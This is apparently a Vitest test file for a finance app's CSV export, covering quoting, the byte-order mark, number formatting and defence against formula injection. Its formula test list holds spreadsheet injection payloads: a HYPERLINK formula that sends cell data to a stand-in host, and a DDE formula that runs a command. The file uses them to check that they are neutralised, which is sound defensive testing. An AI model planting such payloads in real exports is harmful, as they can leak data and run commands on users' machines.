import { spawnSync } from 'node:child_process';
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { datedFileName, neutraliseCsvText, quoteCsvField, reportRowsToCsv, restoreCsvText, utf8Mark, type ReportRow } from './csv';

const row = (overrides: Partial<ReportRow> = {}): ReportRow => ({
  date: '2025-03-14',
  type: 'Expense',
  category: 'Groceries',
  account: 'Cash',
  toAccount: '',
  amount: -1500,
  note: '',
  ...overrides,
});

/**
 * Without header mode every line comes back as an array of strings, the header line first, so
 * amounts are compared as text.
 */
const readBack = (csv: string): string[][] => Papa.parse<string[]>(csv, { header: false }).data;

describe('reportRowsToCsv', () => {
  it('gives the mark and the header line alone for no rows', () => {
    expect(reportRowsToCsv([])).toBe('\uFEFFDate,Type,Category,Account,To Account,Amount,Note');
  });

  it('starts with the byte-order mark, which papaparse reads past', () => {
    const csv = reportRowsToCsv([row({ type: 'Transfer', category: '', toAccount: 'Bank', amount: 2000 })]);
    expect(csv.startsWith(utf8Mark)).toBe(true);
    expect(new TextEncoder().encode(csv).slice(0, 3)).toEqual(new Uint8Array([0xef, 0xbb, 0xbf]));
    expect(readBack(csv)).toEqual([
      ['Date', 'Type', 'Category', 'Account', 'To Account', 'Amount', 'Note'],
      ['2025-03-14', 'Transfer', '', 'Cash', 'Bank', '2000', ''],
    ]);
  });

  it('joins lines with a line feed and ends without one', () => {
    const csv = reportRowsToCsv([row(), row({ amount: 12.5, type: 'Income' })]);
    // Each line ends in a comma because the note, its last field, is empty.
    expect(csv).toBe(
      '\uFEFFDate,Type,Category,Account,To Account,Amount,Note\n2025-03-14,Expense,Groceries,Cash,,-1500,\n2025-03-14,Income,Groceries,Cash,,12.5,',
    );
  });

  it.each([
    ['a comma', 'milk, eggs'],
    ['a double quote', 'the "big" shop'],
    ['a line feed', 'first\nsecond'],
    ['a carriage return and line feed', 'first\r\nsecond'],
    ['Urdu text', 'دودھ اور انڈے، "خاص"'],
    ['only quotes', '""'],
    ['leading and trailing spaces', '  padded  '],
  ])('keeps a note with %s in its one field', (_, note) => {
    // The note goes into all four quoted fields, and the row after it shows that a line break
    // inside a field starts no new record: the header and two rows make 3.
    const rows = [row({ note, category: note, account: note, toAccount: note }), row({ note: 'next' })];
    const parsed = readBack(reportRowsToCsv(rows));
    expect(parsed).toHaveLength(3);
    expect(parsed[1]).toEqual(['2025-03-14', 'Expense', note, note, note, '-1500', note]);
    expect(parsed[2][6]).toBe('next');
  });

  it('keeps the Urdu type words while the header stays English', () => {
    const parsed = readBack(reportRowsToCsv([row({ type: 'خرچ', category: 'گروسری' })]));
    expect(parsed[0]).toEqual(['Date', 'Type', 'Category', 'Account', 'To Account', 'Amount', 'Note']);
    expect(parsed[1].slice(0, 3)).toEqual(['2025-03-14', 'خرچ', 'گروسری']);
  });

  // String(1e21) would give "1e+21" and String(-0.0000001) "-1e-7"; the export must hold plain
  // digits, and 0.1 + 0.2 is written unrounded.
  it.each([
    [-1500, '-1500'],
    [12.5, '12.5'],
    [0.1 + 0.2, '0.30000000000000004'],
    [1e21, '1000000000000000000000'],
    [-0.0000001, '-0.0000001'],
  ])('writes the amount %s as %s', (amount, text) => {
    // Plain splitting is enough because no field of the default row needs quotes; index 5 is the
    // Amount column.
    expect(
      reportRowsToCsv([row({ amount })])
        .split('\n')[1]
        .split(',')[5],
    ).toBe(text);
  });
});

// Texts a spreadsheet would run as formulas, as a bank's description or a user's note may hold them.
const formulaTexts = [
  '=HYPERLINK("http://example.test/?d="&B2,"Refund")',
  '+923001234567',
  '-2+3',
  '@SUM(A1:A2)',
  '\t=1+1',
  '\r=1+1',
  "=cmd|' /C calc'!A0",
];

describe('formula texts', () => {
  it.each(formulaTexts)('writes %j with a leading apostrophe in every text cell, the amount a number', (text) => {
    const csv = reportRowsToCsv([row({ type: text, category: text, account: text, toAccount: text, note: text, amount: -1500 })]);
    const [, cells] = readBack(csv);
    expect(cells).toEqual(['2025-03-14', `'${text}`, `'${text}`, `'${text}`, `'${text}`, '-1500', `'${text}`]);
  });

  it.each([
    ['plain', 'plain'],
    ['', ''],
    ["'quoted already", "'quoted already"],
    ['a = b', 'a = b'],
    ['دودھ -', 'دودھ -'],
    ['=1', "'=1"],
    ["'=1", "''=1"],
  ])('neutralises %j as %j and restores it', (text, cell) => {
    expect(neutraliseCsvText(text)).toBe(cell);
    expect(restoreCsvText(neutraliseCsvText(text))).toBe(text);
  });

  const python = spawnSync('python3', ['--version']).status === 0;
  // Python's csv module reads the file as a spreadsheet would receive it: no text cell starts a formula.
  it.skipIf(!python)("reads back through Python's csv module with no cell starting a formula", () => {
    const notes = [...formulaTexts, 'چائے، "خاص"', 'first\nsecond'];
    const csv = reportRowsToCsv(notes.map((note, i) => row({ note, category: note, amount: i % 2 ? -1500.5 : 12 })));
    const script = [
      'import csv, io, json, sys',
      "text = io.TextIOWrapper(sys.stdin.buffer, encoding='utf-8-sig', newline='')",
      'print(json.dumps(list(csv.reader(text))))',
    ].join('\n');
    const run = spawnSync('python3', ['-c', script], { input: Buffer.from(csv, 'utf8'), encoding: 'utf8' });
    expect(run.stderr).toBe('');
    const [header, ...cells] = JSON.parse(run.stdout) as string[][];
    expect(header).toEqual(['Date', 'Type', 'Category', 'Account', 'To Account', 'Amount', 'Note']);
    expect(cells).toHaveLength(notes.length);
    cells.forEach((cell, i) => {
      expect(cell.filter((field, column) => column !== 5 && /^[=+\-@\t\r]/.test(field))).toEqual([]);
      expect(Number(cell[5])).toBe(i % 2 ? -1500.5 : 12);
      expect(restoreCsvText(cell[6])).toBe(notes[i]);
      expect(restoreCsvText(cell[2])).toBe(notes[i]);
    });
  });
});

describe('quoteCsvField', () => {
  it.each([
    ['plain', 'plain'],
    ['', ''],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['a\nb', '"a\nb"'],
  ])('quotes %j as %j', (text, field) => {
    expect(quoteCsvField(text)).toBe(field);
  });
});

describe('datedFileName', () => {
  // Months count from 0, so 2 is March. The two times sit at the ends of a day, where a UTC date
  // could differ: at UTC+5, local midnight on 1 January is still 31 December in UTC.
  it('uses the local day of the given moment', () => {
    expect(datedFileName('pelgarvexa-backup', 'json', new Date(2025, 2, 14, 23, 59))).toBe('pelgarvexa-backup-2025-03-14.json');
    expect(datedFileName('pelgarvexa-monthly-report', 'csv', new Date(2025, 0, 1, 0, 0))).toBe('pelgarvexa-monthly-report-2025-01-01.csv');
  });
});

describe('reportRowsToCsv with split bills', () => {
  it('ends with the share column, the whole in Amount and the share beside it, empty for the other rows', () => {
    const parsed = readBack(reportRowsToCsv([row({ amount: -3000, share: -1000, note: 'Dinner' }), row()]));
    expect(parsed).toEqual([
      ['Date', 'Type', 'Category', 'Account', 'To Account', 'Amount', 'Note', 'My Share'],
      ['2025-03-14', 'Expense', 'Groceries', 'Cash', '', '-3000', 'Dinner', '-1000'],
      ['2025-03-14', 'Expense', 'Groceries', 'Cash', '', '-1500', '', ''],
    ]);
  });
});
